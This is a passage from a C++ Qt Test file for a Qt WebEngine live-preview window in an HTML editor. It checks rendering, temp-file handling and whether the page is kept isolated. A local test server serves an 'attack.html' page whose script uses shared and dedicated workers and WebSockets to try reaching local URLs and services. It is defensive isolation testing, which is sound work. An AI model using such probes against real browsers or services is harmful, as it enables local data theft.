// The live preview against the real Qt WebEngine, loaded from the browser module as the
// program loads it. Kept in an executable of its own: Chromium starts once per process.
#include "FakeMessageBoxes.h"
#include "FakeShellOpener.h"
#include "MainWindowFixture.h"
#include "ModalRun.h"
#include "StandInWeb.h"
#include "document/Capture.h"
#include "document/Page.h"
#include "document/PreviewFile.h"
#include "document/PreviewFlow.h"
#include "platform/BrowserModule.h"
#include "platform/EightBitText.h"
#include "platform/FileSystem.h"
#include "platform/MessageBoxes.h"
#include "platform/ScintillaEditor.h"
#include "platform/Settings.h"
#include "ui/editor/CodeChecker.h"
#include "ui/editor/EditorOperations.h"
#include "ui/windows/MainWindow.h"
#include "ui/windows/PlayableFormatsCache.h"
#include "ui/windows/PreviewWindow.h"

#include <QAbstractButton>
#include <QAction>
#include <QApplication>
#include <QBuffer>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QHash>
#include <QImage>
#include <QLabel>
#include <QLineEdit>
#include <QMenu>
#include <QNetworkDatagram>
#include <QRegularExpression>
#include <QScreen>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QUdpSocket>

#include <algorithm>
#include <functional>
#include <memory>
#include <vector>

#include <csignal>
#include <fcntl.h>
#include <linux/fs.h>
#include <sys/ioctl.h>
#include <sys/stat.h>
#include <sys/sysmacros.h>
#include <unistd.h>

namespace {

// Drives the main window's 实时预览1 button against the real browser module and checks what the
// preview writes to disk, shows, and refuses to let a page reach. Each test slot puts text in the
// editor with setCode, then calls preview(), which clicks the button and runs a lambda while the
// modal PreviewWindow is open. init and cleanup build and tear down the fixture's work folder and
// main window around every slot. TinyHttpServer records every byte a page sends, so the isolation
// tests can show that a secret never arrived. DialogDriver answers page dialogs from timer ticks,
// and hostileFragment wraps a row's script in a page whose leak() always reports back. WebTimeout
// bounds, in milliseconds, every wait on the browser's own work.
constexpr int WebTimeout = 15000;

// Stands in for a server on the web, on 127.0.0.1 (see StandInWeb.h): serves a picture, a
// sound and two small pages, and keeps every request it is sent (WebSocket handshakes
// included), so a test can tell whether something a page read reached it. A local service is
// one on a port of its own.
class TinyHttpServer : public QObject
{
public:
    // Web listens on the fixed StandInWeb::port(), so addresses built from base() reach it;
    // LocalService takes any free port, read back with port(), for the tests that require no byte
    // to arrive.
    enum Kind
    {
        Web,
        LocalService
    };
    // Each pending connection is served as it comes. The framing page that posts embed is
    // registered in pages before any request can arrive.
    explicit TinyHttpServer(Kind kind = Web)
    {
        // The loop drains every queued connection, because one newConnection signal can stand for
        // several connections.
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket *socket = m_server.nextPendingConnection())
                serve(socket);
        });
        // A port of 0 lets the system choose a free one. That is why a LocalService's port must be
        // read back through port().
        m_server.listen(QHostAddress::LocalHost, kind == Web ? StandInWeb::port() : 0);
        // A web page that a post frames, which does whatever it can with what it is told in
        // its address's fragment: "shared|URL" or "dedicated|URL" reads URL with a synchronous
        // XHR in a worker of that kind, "socket|URL" opens a WebSocket from a shared worker.
        // It tells the post what came of it.
        pages.insert("/attack.html", R"(<html><body><script>
var ask = decodeURIComponent(location.hash.slice(1)), bar = ask.indexOf('|');
var kind = ask.slice(0, bar), url = ask.slice(bar + 1);
function tell(v) { parent.postMessage(String(v), '*'); }
try {
  var code = kind == 'socket'
    ? 'onconnect = function (e) { try { new WebSocket("' + url + '"); e.ports[0].postMessage("opened"); } catch (x) { e.ports[0].postMessage("error " + x); } };'
    : 'function get() { var x = new XMLHttpRequest(); x.open("GET", "' + url + '", false); x.send(); return x.responseText; }' +
      (kind == 'shared' ? 'onconnect = function (e) { var p = e.ports[0]; try { p.postMessage(get()); } catch (x) { p.postMessage("error " + x); } };'
                        : 'try { postMessage(get()); } catch (x) { postMessage("error " + x); }');
  var address = URL.createObjectURL(new Blob([code]));
  if (kind == 'dedicated') {
    var d = new Worker(address);
    d.onmessage = function (e) { tell(e.data); };
    d.onerror = function (e) { tell('error ' + e.message); };
  } else {
    var w = new SharedWorker(address);
    w.port.onmessage = function (e) { tell(e.data); };
    w.onerror = function (e) { tell('error ' + e.message); };
    w.port.start();
  }
} catch (e) { tell('error ' + e); }
</script></body></html>)");
    }
    // The server by a web name: the preview refuses addresses of this machine.
    QString base() const { return QStringLiteral("http://web.test:%1").arg(m_server.serverPort()); }
    // This is the port actually in use, and the tests put it into @PORT@ addresses for a
    // LocalService.
    quint16 port() const { return m_server.serverPort(); }
    // Returns true when any recorded path starts with pathStart. A request for
    // "/leak/system-file?gave%20up" matches "/leak/system-file", so whatever a leak puts after the
    // row name does not matter.
    bool wasAskedFor(const QString &pathStart) const
    {
        return std::any_of(requests.begin(), requests.end(),
                           [&](const QString &r) { return r.startsWith(pathStart); });
    }
    // Paths are kept raw, exactly as the request line had them, query and percent-escapes
    // included.
    QStringList requests;                // the path of each request
    // Decoding lets a secret that leak() sent through encodeURIComponent show up as plain text for
    // contains(). Headers, bodies and WebSocket handshakes land here too, so any byte sent to a
    // LocalService makes this non-empty.
    QByteArray everything;               // every byte received, percent-decoded
    // These are looked up only after the .png, .wav and /framed.html cases, so an entry under one
    // of those paths would never be served.
    QHash<QByteArray, QByteArray> pages; // served as HTML by path

private:
    // Gathers one request per socket until its headers end, answers with a body chosen by path,
    // then disconnects.
    void serve(QTcpSocket *socket)
    {
        // The buffer is shared with the readyRead lambda so that bytes persist between calls, and
        // each socket gets a buffer of its own.
        auto request = std::make_shared<QByteArray>();
        // The socket deletes itself once the peer is gone, whether or not a whole request came in.
        connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        connect(socket, &QTcpSocket::readyRead, socket, [this, socket, request] {
            const QByteArray received = socket->readAll();
            request->append(received);
            everything.append(QByteArray::fromPercentEncoding(received));
            // Requests can arrive in pieces, so nothing is answered before the blank line that
            // ends the headers. A body that follows the headers, such as a POST or beacon payload,
            // is not waited for, but its bytes still reach everything if they arrive before the
            // close.
            if (!request->contains("\r\n\r\n"))
                return;
            // Takes the second space-separated word of the request line: "GET /pic.png HTTP/1.1"
            // gives "/pic.png". A request line without it gives an empty path and an empty
            // text/plain reply.
            const QByteArray path = request->split(' ').value(1);
            requests << QString::fromLatin1(path);
            QByteArray body, type = "text/plain";
            // Every .png from this server is an 8 by 8 red picture, so a page's naturalWidth for
            // it is 8.
            if (path.endsWith(".png")) {
                QImage image(8, 8, QImage::Format_RGB32);
                image.fill(Qt::red);
                QBuffer buffer(&body);
                buffer.open(QIODevice::WriteOnly);
                image.save(&buffer, "PNG");
                type = "image/png";
            } else if (path.endsWith(".wav")) {
                // The body comes from silentWave(2) and is served as audio/wav, which gives an
                // autoplaying <audio> element something to play.
                body = silentWave(2);
                type = "audio/wav";
            } else if (path == "/framed.html") {
                // A framed player's page, whose own script must run.
                body = "<html><body>framed<script>parent.postMessage('framed script ran', '*');"
                       "</script></body></html>";
                type = "text/html";
            } else if (pages.contains(path)) {
                body = pages.value(path);
                type = "text/html";
            } else if (path == "/page2.html") {
                // Used by the plain-link and _blank-link test as the page a click leads to.
                body = "<html><head><title>page2</title></head><body>second page</body></html>";
                type = "text/html";
            }
            // Every path is answered 200, known or not; an unknown one gets an empty text/plain
            // body. Content-Length marks where the body ends before the disconnect closes the
            // connection.
            socket->write("HTTP/1.1 200 OK\r\nContent-Type: " + type + "\r\nContent-Length: " +
                          QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
            socket->disconnectFromHost();
        });
    }

    QTcpServer m_server;
};

// True only when the file opened for writing and every byte was written; opening for writing
// replaces any earlier content.
bool writeFile(const QString &path, const QByteArray &bytes)
{
    QFile file(path);
    return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
}

// A missing or unreadable file gives a marker instead of empty bytes, so comparing it with
// expected contents fails visibly rather than matching an empty expectation.
QByteArray fileBytes(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<unreadable>");
}

// A picture of one colour; reading its pixels back gives "r-g-b".
bool writePicture(const QString &path, QSize size, QColor colour)
{
    // With size 4 by 4 and QColor(17, 34, 51), the page's pixel() helper reads "17-34-51" at point
    // (1, 1).
    QImage image(size, QImage::Format_RGB32);
    image.fill(colour);
    return image.save(path, "PNG");
}

// Sets or clears the immutable attribute, which even root cannot write past.
bool setImmutable(const QString &path, bool on)
{
    // The file is opened read-only because the flag ioctls act on the descriptor, and a folder can
    // be opened this way too.
    const int fd = ::open(QFile::encodeName(path).constData(), O_RDONLY);
    if (fd < 0)
        return false;
    int flags = 0;
    // The current flags are read first so that only the immutable bit changes and every other flag
    // keeps its value.
    bool ok = ::ioctl(fd, FS_IOC_GETFLAGS, &flags) == 0;
    if (ok) {
        flags = on ? (flags | FS_IMMUTABLE_FL) : (flags & ~FS_IMMUTABLE_FL);
        ok = ::ioctl(fd, FS_IOC_SETFLAGS, &flags) == 0;
    }
    ::close(fd);
    // False when the file system does not support the flags or the user may not change them;
    // callers skip their row on false.
    return ok;
}

// Identifies what stands at a path without following links. A file replaced under the same name
// has a different inode, so it compares unequal.
struct Entry
{
    mode_t type = 0; // S_IFREG, S_IFLNK, ...; 0: nothing there
    dev_t device = 0;
    ino_t inode = 0;
    bool operator==(const Entry &o) const
    {
        return type == o.type && device == o.device && inode == o.inode;
    }
};

// lstat reports a symlink itself rather than its target, so a link at temp.htm is seen as S_IFLNK.
// Any failure, a missing path included, gives the empty Entry.
Entry entryAt(const QString &path)
{
    struct stat st = {};
    if (::lstat(QFile::encodeName(path).constData(), &st) != 0)
        return {};
    // Only the file-type bits of st_mode are kept, so a change of permissions alone does not make
    // two entries differ.
    return {mode_t(st.st_mode & S_IFMT), st.st_dev, st.st_ino};
}

// Returns the last text read, trimmed, even when it never matched. An empty result means a single
// read got no answer within 5 seconds.
QString readBrowserText(platform::BrowserView &browser, const QString &expected)
{
    // Ask again until the page shows the expected text or the time is up: the page loads on
    // its own after the navigation.
    auto last = std::make_shared<QString>();
    // WebTimeout bounds the whole retry loop, and each single read has its own 5000 ms limit.
    QDeadlineTimer deadline(WebTimeout);
    do {
        // Each round gets a fresh flag, so a late answer from an earlier round cannot end this
        // round's wait.
        auto done = std::make_shared<bool>(false);
        browser.readPlainText([last, done](const QString &text) {
            *last = text;
            *done = true;
        });
        if (!QTest::qWaitFor([done] { return *done; }, 5000))
            return QString();
        if (last->trimmed() == expected)
            break;
        // A short pause between reads keeps the page from being polled in a tight loop.
        QTest::qWait(50);
    } while (!deadline.hasExpired());
    return last->trimmed();
}

// Runs the script in the page and waits up to 5 seconds for its result. An invalid QVariant means
// no answer came; in the callers' comparisons it converts to 0, false or an empty string.
QVariant evaluate(platform::BrowserView &browser, const QString &script)
{
    // Result and flag live on the heap and are held by the callback, so a callback that fires
    // after this function has returned still writes to live memory.
    auto result = std::make_shared<QVariant>();
    auto done = std::make_shared<bool>(false);
    browser.runJavaScript(script, [result, done](const QVariant &v) {
        *result = v;
        *done = true;
    });
    if (!QTest::qWaitFor([done] { return *done; }, 5000))
        return QVariant();
    return *result;
}

// Finds a main-window control by object name; the result is null when there is no such control or
// it is not a button.
QAbstractButton *button(const MainWindow &w, const char *name)
{
    return qobject_cast<QAbstractButton *>(w.control(QString::fromUtf8(name)));
}

// Empty both when the note label is missing and when it is hidden, so an empty result means no
// note is on show.
QString noteOf(const PreviewWindow &window)
{
    auto *note = qobject_cast<QLabel *>(window.control(QStringLiteral("提示标签1")));
    return note && note->isVisible() ? note->text() : QString();
}

// The widget Chromium draws the page into and takes the mouse from.
QWidget *pageSurface(const PreviewWindow &window)
{
    // Goes two focus-proxy steps down from the browser widget. If either step is missing the
    // result is null, and clickElement then reports failure.
    QWidget *view = window.browser().widget()->focusProxy();
    return view ? view->focusProxy() : nullptr;
}

// Clicks the middle of a page element with the mouse, as the user would: a click the page
// itself makes counts as no user action.
bool clickElement(PreviewWindow &window, const QString &id, Qt::MouseButton button = Qt::LeftButton)
{
    // Gets the element's centre in the page's viewport coordinates: a box at left 8 and top 10,
    // 100 by 20, gives [58, 20]. A missing id makes the script throw, so the list is not two long
    // and the click is refused.
    const QVariantList centre =
        evaluate(window.browser(),
                 QStringLiteral("(function () { var r = document.getElementById('%1')"
                                ".getBoundingClientRect(); return [r.left + r.width / 2, r.top + "
                                "r.height / 2]; })()")
                     .arg(id))
            .toList();
    QWidget *surface = pageSurface(window);
    if (centre.size() != 2 || !surface)
        return false;
    // Clicks the surface at the rounded viewport point, so the click lands on the element only
    // while the viewport's origin coincides with the surface's own.
    QTest::mouseClick(surface, button, {},
                      QPoint(qRound(centre[0].toDouble()), qRound(centre[1].toDouble())));
    return true;
}

// The page's dialogs as they are drawn over the page.
struct PageDialog
{
    // Must be non-null, because every accessor calls findChild on it.
    QWidget *panel = nullptr;
    QString message() const
    {
        // Dereferences the label without a check, so the panel must contain a QLabel named
        // 页面对话框文字1.
        return panel->findChild<QLabel *>(QStringLiteral("页面对话框文字1"))->text();
    }
    QAbstractButton *ok() const { return button("页面对话框确定1"); }
    QAbstractButton *cancel() const { return button("页面对话框取消1"); }
    QAbstractButton *stop() const { return button("不再显示对话框1"); }
    QLineEdit *input() const
    {
        return panel->findChild<QLineEdit *>(QStringLiteral("页面对话框输入1"));
    }
    // Finds the named button anywhere below the panel, and gives null when it is absent.
    QAbstractButton *button(const char *name) const
    {
        return panel->findChild<QAbstractButton *>(QString::fromUtf8(name));
    }
};

// Answers the page's dialogs from timer ticks. A page dialog waits in an event loop of its
// own, nested inside whatever the test was waiting in, so the test's own code cannot reach
// it; a timer fires in any loop. `act` gets each new dialog (told apart by its message) with
// its number, counted from 1.
class DialogDriver : public QObject
{
public:
    // Polling starts at once, every 10 ms, and lasts as long as the driver. Tests create the
    // driver before preview(), so it is already ticking when the first dialog's loop begins.
    explicit DialogDriver(std::function<void(int, const PageDialog &)> act) : m_act(std::move(act))
    {
        connect(&m_tick, &QTimer::timeout, this, [this] { look(); });
        m_tick.start(10);
    }
    // Counts the distinct dialogs handed to act so far; tests compare it with the number of
    // dialogs the page should have shown.
    int seen = 0;

private:
    // Looks only when the active modal widget is a PreviewWindow, and searches for the dialog
    // panel below that window's browser widget.
    void look()
    {
        auto *window = qobject_cast<PreviewWindow *>(QApplication::activeModalWidget());
        QWidget *panel =
            window ? window->browser().widget()->findChild<QWidget *>(QStringLiteral("页面对话框1"))
                   : nullptr;
        // With no visible panel there is no dialog right now, and the next tick looks again.
        if (!panel || !panel->isVisible())
            return;
        const PageDialog dialog{panel};
        // The same panel stays visible over many ticks until it is answered, so a message equal to
        // the last one is taken as the dialog already handled. Two dialogs in a row with the same
        // text would count as one, which is why the tests number their messages '第1个', '第2个' and
        // so on.
        if (dialog.message() == m_lastMessage)
            return;
        m_lastMessage = dialog.message();
        // seen is incremented before act runs, so the first dialog gets the number 1.
        m_act(++seen, dialog);
    }

    std::function<void(int, const PageDialog &)> m_act;
    QTimer m_tick;
    QString m_lastMessage;
};

} // namespace

// Qt Test runs the private slots in declared order, with init before and cleanup after each one; a
// _data slot supplies the rows for the slot of the same name.
class TestPreview : public QObject
{
    Q_OBJECT

private slots:
    void initTestCase();
    void init();
    void cleanup();

    void showsTheEditorTextAsAPage_data();
    void showsTheEditorTextAsAPage();
    void windowHasItsDesign();
    void paintsThePage();
    void closeButtonDeletesTheFileEscKeepsIt();
    void secondPreviewShowsNewContent();
    void followsTheWorkFolder();
    void loadsRemoteAndRelativeAddresses();
    void musicStartsWithoutAClick();
    void firstPreviewTellsTheCheckerWhatPlays();
    void conversionFailureWritesNoPageAndOpensNoWindow();
    void folderThatDisappearsWhileTheWindowIsOpen();
    void missingOrBrokenModuleIsReported_data();
    void missingOrBrokenModuleIsReported();

    // The preview file
    void foreignTempHtmIsLeftAlone_data();
    void foreignTempHtmIsLeftAlone();
    void ownLeftoverIsReplacedNotWrittenThrough();
    void pageSavedOverThePreviewIsKept();
    void closeDeletesOnlyTheFileItWrote_data();
    void closeDeletesOnlyTheFileItWrote();
    void unwritableFolderPreviewsFromAPrivateFolder_data();
    void unwritableFolderPreviewsFromAPrivateFolder();
    void nothingWritableIsReportedAndOpensNoWindow();

    // The page is kept to its folder
    void hostileFragmentReadsNothing_data();
    void hostileFragmentReadsNothing();
    void localServicesAreOutOfReach_data();
    void localServicesAreOutOfReach();
    void pageStillShows_data();
    void pageStillShows();
    void newWindowLinksOpenInTheUsersBrowser();

    // The browser
    void pageDialogsAnswerThePage_data();
    void pageDialogsAnswerThePage();
    void dialogsInARowCanBeStopped();
    void endlessDialogsLetTheWindowClose_data();
    void endlessDialogsLetTheWindowClose();
    void deadRendererIsReported_data();
    void deadRendererIsReported();
    void browserMenuIsChinese();

private:
    void setCode(const QString &code);
    // Clicks 实时预览1; `inside` runs while the preview window is open. Returns whether a
    // preview window opened. The window is closed afterwards if `inside` left it open.
    bool preview(const std::function<void(PreviewWindow &)> &inside = {});
    // Paths inside the fixture's work folder, where temp.htm goes unless a test has moved the work
    // folder.
    QString inFolder(const QString &name) const { return m_fixture.workPath(name); }
    QString tempHtm() const { return inFolder(QStringLiteral("temp.htm")); }
    // Lists every entry, hidden and system ones included, without . and ..; tests compare such
    // lists before and after to catch any file left behind or newly made.
    QStringList filesIn(const QString &folder) const
    {
        return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::System |
                                      QDir::NoDotAndDotDot);
    }

    MainWindowFixture m_fixture;
    // These are references into the fixture, bound at construction, so m_window.reset() resets the
    // fixture's own window.
    std::unique_ptr<MainWindow> &m_window = m_fixture.window;
    FakeMessageBoxes &m_messages = m_fixture.messageBoxes;
    FakeShellOpener &m_opener = m_fixture.shellOpener;
    // Empty unless a test set the flag; cleanup clears the attribute, because an immutable folder
    // cannot be emptied or removed.
    QString m_immutable; // a folder made immutable by a test, cleared in cleanup()
};

void TestPreview::initTestCase()
{
    // Points the program at the browser module built with the tests before any slot loads it.
    // missingOrBrokenModuleIsReported changes this path and then puts it back.
    platform::setBrowserModuleFile(QStringLiteral(OHE_BROWSER_MODULE_FILE));
}

// Every slot gets a fresh work folder and main window, and the opener's record is cleared so that
// counts of opened addresses start from zero.
void TestPreview::init()
{
    QVERIFY(m_fixture.enterWorkFolder());
    m_opener.opened.clear();
    QVERIFY(m_fixture.open(false));
}

void TestPreview::cleanup()
{
    // The window goes first, so the preview and its files are gone before the work folder is left.
    m_window.reset();
    if (!m_immutable.isEmpty())
        setImmutable(m_immutable, false);
    m_immutable.clear();
    m_fixture.leaveWorkFolder();
    // Resets the converter that conversionFailureWritesNoPageAndOpensNoWindow replaced, so that a
    // failing converter cannot leak into the next slot.
    platform::setEightBitConverterName(QByteArray());
}

// Replaces the editor's whole text with code converted to the eight-bit encoding. The converted
// value is taken without a check, so tests call setCode before they break the converter.
void TestPreview::setCode(const QString &code)
{
    ClearAll(m_window->editor());
    m_window->editor().addText(platform::toEightBit(code).value());
}

// QVERIFY in the first lambda returns only from that lambda, not from preview. A missing button
// therefore fails the test, and opened then tells that no window came.
bool TestPreview::preview(const std::function<void(PreviewWindow &)> &inside)
{
    const ModalRun run = runWhileModal<PreviewWindow>(
        [&] {
            QAbstractButton *opener = button(*m_window, "实时预览1");
            QVERIFY(opener);
            QTest::mouseClick(opener, Qt::LeftButton);
        },
        [&](PreviewWindow &window) {
            if (inside)
                inside(window);
        },
        0); // a window `inside` left open closes at once
    return run.opened;
}

void TestPreview::showsTheEditorTextAsAPage_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("shown");
    QTest::addColumn<int>("fileSize");
    // Each size is the page's fixed markup plus the converted text: "abc" gives 425, that is 422
    // plus 3 bytes, and the seven Chinese characters of the next row take 14 bytes at two each.
    QTest::newRow("ascii") << QStringLiteral("abc") << QStringLiteral("abc") << 425;
    // Two bytes per character: the page's gb2312 label must be honoured.
    QTest::newRow("chinese") << QStringLiteral("中文预览，你好") << QStringLiteral("中文预览，你好")
                             << 422 + 14;
    // What GBK lacks travels as a character reference and still shows as itself.
    QTest::newRow("beyond gbk") << QStringLiteral("a😀b") << QStringLiteral("a😀b") << 422 + 2 + 9;
    // The markup is parsed, so the page shows the bold character, a line break, then x. Its 14
    // bytes are 2 for 粗 and 12 for the ASCII of <b>, </b>, <br> and x.
    QTest::newRow("markup") << QStringLiteral("<b>粗</b><br>x") << QStringLiteral("粗\nx")
                            << 422 + 14;
}

void TestPreview::showsTheEditorTextAsAPage()
{
    QFETCH(QString, code);
    QFETCH(QString, shown);
    QFETCH(int, fileSize);
    setCode(code);
    const bool opened = preview([&](PreviewWindow &window) {
        // Checked inside the window, because a close with the button deletes the file.
        QCOMPARE(QFileInfo(tempHtm()).size(), qint64(fileSize));
        // The browser navigates some time after the window opens, so the address is awaited rather
        // than read once.
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(), QUrl::fromLocalFile(tempHtm()),
                                  WebTimeout);
        QCOMPARE(readBrowserText(window.browser(), shown), shown);
        // The page's own title never reaches the caption.
        QCOMPARE(window.browser().title(), QStringLiteral("TMP_NAME"));
        QCOMPARE(window.windowTitle(), QStringLiteral("实时预览"));
    });
    QVERIFY(opened);
    QVERIFY(m_messages.errors().isEmpty());
}

void TestPreview::windowHasItsDesign()
{
    setCode(QStringLiteral("x"));
    QVERIFY(preview([&](PreviewWindow &window) {
        // Equal minimum and maximum sizes keep the 494 by 371 window from being resized.
        QCOMPARE(window.size(), QSize(494, 371));
        QCOMPARE(window.minimumSize(), window.maximumSize());
        const Qt::WindowFlags flags = window.windowFlags();
        QVERIFY(flags & Qt::WindowTitleHint);
        // The window has a title bar but no system menu and no close, minimise or maximise
        // buttons, so only its own controls close it.
        QVERIFY(!(flags & (Qt::WindowSystemMenuHint | Qt::WindowCloseButtonHint |
                           Qt::WindowMinimizeButtonHint | Qt::WindowMaximizeButtonHint)));
        const QRect screen = QGuiApplication::primaryScreen()->geometry();
        // The window is centred as if it were 500 by 400, not its real size: a 1920 by 1080 screen
        // gives (710, 340).
        QCOMPARE(window.pos(), QPoint((screen.width() - 500) / 2, (screen.height() - 400) / 2));

        auto *close = qobject_cast<QAbstractButton *>(window.control(QStringLiteral("超级按钮1")));
        QWidget *browser = window.control(QStringLiteral("互联网浏览器1"));
        QVERIFY(close && browser);
        QCOMPARE(close->geometry(), QRect(406, 340, 75, 28));
        QCOMPARE(close->text(), QStringLiteral("关闭窗口"));
        QCOMPARE(close->toolTip(), QStringLiteral("关闭窗口"));
        QCOMPARE(browser->geometry(), QRect(6, 0, 481, 336));
        QVERIFY(browser->isAncestorOf(window.browser().widget()));
        // The close button opens the Tab cycle; the browser follows.
        QTRY_COMPARE(QApplication::focusWidget(), close);
        QTest::keyClick(close, Qt::Key_Tab);
        QTRY_VERIFY(browser->isAncestorOf(QApplication::focusWidget()));

        // A left press on bare background drags the window; one on a control does not.
        const QPoint start = window.pos();
        // A press on the close button followed by a move shifts nothing, because the press lands
        // on a control.
        QTest::mousePress(close, Qt::LeftButton, {}, QPoint(10, 10));
        QTest::mouseMove(close, QPoint(-60, -30));
        QTest::mouseRelease(close, Qt::LeftButton, {}, QPoint(-60, -30));
        QCOMPARE(window.pos(), start);
        QVERIFY(window.isVisible());
        // The press at (3, 360) is bare background: left of the browser, which starts at x 6, and
        // below it, since the browser ends at y 336. A move of (30, 20) must move the window by
        // the same amount.
        QTest::mousePress(&window, Qt::LeftButton, {}, QPoint(3, 360));
        QTest::mouseMove(&window, QPoint(33, 380));
        QTest::mouseRelease(&window, Qt::LeftButton, {}, QPoint(33, 380));
        QTRY_COMPARE(window.pos(), start + QPoint(30, 20));
    }));
}

void TestPreview::paintsThePage()
{
    // The browser draws in software (no OpenGL in the process): the page's pixels must reach
    // the window, a block in its exact colour and the Chinese text in dark strokes.
    setCode(QStringLiteral("<div style=\"width:200px;height:40px;background:#3060C0\"></div>"
                           "<p style=\"font-size:24px;color:#000000\">春江潮水连海平</p>"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QWidget *place = window.control(QStringLiteral("互联网浏览器1"));
        int block = 0, dark = 0;
        // Counts, over the whole browser area, pixels of exactly #3060C0 and pixels darker than
        // grey 64. It passes only when exactly 200 × 40 = 8000 pixels match the block, so none is
        // scaled or blended, and more than 200 dark pixels come from the text.
        const auto count = [&] {
            const QImage shot = place->grab().toImage().convertToFormat(QImage::Format_RGB32);
            block = dark = 0;
            for (int y = 0; y < shot.height(); ++y) {
                const auto *line = reinterpret_cast<const QRgb *>(shot.constScanLine(y));
                for (int x = 0; x < shot.width(); ++x) {
                    // Alpha is masked off before the comparison with the colour.
                    block += (line[x] & 0xFFFFFF) == 0x3060C0;
                    dark += qGray(line[x]) < 64;
                }
            }
            return block == 200 * 40 && dark > 200;
        };
        // The area is grabbed again and again, because the page paints some time after the window
        // appears.
        QTRY_VERIFY_WITH_TIMEOUT(count(), WebTimeout);
    }));
}

void TestPreview::closeButtonDeletesTheFileEscKeepsIt()
{
    setCode(QStringLiteral("abc"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QVERIFY(QFileInfo::exists(tempHtm()));
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        // The file goes at once; the close is posted, so the window is still there.
        QVERIFY(!QFileInfo::exists(tempHtm()));
        QVERIFY(window.isVisible());
        QTRY_VERIFY(!window.isVisible());
    }));
    QVERIFY(!QFileInfo::exists(tempHtm()));

    // Esc from the focused close button closes too, and leaves the file.
    QVERIFY(preview([&](PreviewWindow &window) {
        // Waits until the close button holds focus, which it takes when the window opens, and only
        // then sends Esc to it.
        QTRY_COMPARE(QApplication::focusWidget(), window.control(QStringLiteral("超级按钮1")));
        QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
        QTRY_VERIFY(!window.isVisible());
    }));
    // Esc keeps the file, and it stays until the work folder is left in cleanup.
    QVERIFY(QFileInfo::exists(tempHtm()));
}

void TestPreview::secondPreviewShowsNewContent()
{
    setCode(QStringLiteral("first"));
    // Each preview opens a new window over a page rewritten from the current editor text. Passing
    // the expected text lets readBrowserText keep reading until the fresh text shows.
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("first")),
                 QStringLiteral("first"));
    }));
    setCode(QStringLiteral("second"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("second")),
                 QStringLiteral("second"));
    }));
}

void TestPreview::followsTheWorkFolder()
{
    // A save moves the work folder to the saved file's folder.
    QTemporaryDir savedTo;
    // moveTo changes the work folder as a save does, and PreviewFilePath must then name temp.htm
    // in the new folder, written with native separators.
    QVERIFY(m_window->workFolder().moveTo(savedTo.path()));
    const QString moved = QDir(savedTo.path()).filePath(QStringLiteral("temp.htm"));
    QCOMPARE(PreviewFilePath(m_window->workFolder()), QDir::toNativeSeparators(savedTo.path()) +
                                                          QDir::separator() +
                                                          QStringLiteral("temp.htm"));

    setCode(QStringLiteral("moved"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QVERIFY(QFileInfo::exists(moved));
        // Once the work folder has moved, nothing is written in the fixture's own folder.
        QVERIFY(!QFileInfo::exists(tempHtm()));
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(), QUrl::fromLocalFile(moved), WebTimeout);
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("moved")),
                 QStringLiteral("moved"));
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    // The close button deletes the file it wrote in the moved folder.
    QVERIFY(!QFileInfo::exists(moved));
}

void TestPreview::loadsRemoteAndRelativeAddresses()
{
    TinyHttpServer server;
    QImage local(5, 7, QImage::Format_RGB32);
    local.fill(Qt::blue);
    // A 5 by 7 picture sits beside temp.htm, against the server's 8 by 8 one, so each width tells
    // which picture decoded.
    QVERIFY(local.save(m_fixture.workPath(QStringLiteral("near.png"))));

    setCode(QStringLiteral("<img id=\"far\" src=\"%1/pic.png\"><img id=\"near\" src=\"near.png\">")
                .arg(server.base()));
    QVERIFY(preview([&](PreviewWindow &window) {
        // The request shows the network fetch took place, and naturalWidth then shows the picture
        // decoded in the page.
        QTRY_VERIFY_WITH_TIMEOUT(server.requests.contains(QStringLiteral("/pic.png")), WebTimeout);
        // The relative address resolves against the folder temp.htm sits in.
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(window.browser(),
                     QStringLiteral("document.getElementById('near').naturalWidth"))
                .toInt(),
            5, WebTimeout);
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(window.browser(),
                     QStringLiteral("document.getElementById('far').naturalWidth"))
                .toInt(),
            8, WebTimeout);
    }));
}

void TestPreview::musicStartsWithoutAClick()
{
    TinyHttpServer server;
    setCode(
        QStringLiteral("<audio id=\"m\" src=\"%1/tune.wav\" autoplay></audio>").arg(server.base()));
    QVERIFY(preview([&](PreviewWindow &window) {
        QTRY_VERIFY_WITH_TIMEOUT(server.requests.contains(QStringLiteral("/tune.wav")), WebTimeout);
        // paused turning false shows that playback began with no user gesture.
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(window.browser(), QStringLiteral("document.getElementById('m').paused"))
                .toBool(),
            false, WebTimeout);
    }));
}

void TestPreview::firstPreviewTellsTheCheckerWhatPlays()
{
    // A window that starts before any preview.
    platform::programSettings().remove(QStringLiteral("playableFormats"));
    // cleanup followed by init gives a fresh window that reads the now-empty settings.
    cleanup();
    init();
    setCode(QStringLiteral("<embed src=\"song.wma\">\r\n<embed src=\"song.wav\">"));
    // Collects, as text, the line numbers of the checker's current findings about unplayable
    // formats.
    const auto unplayable = [this] {
        QStringList lines;
        for (const Finding &f : m_window->codeChecker().currentFindings())
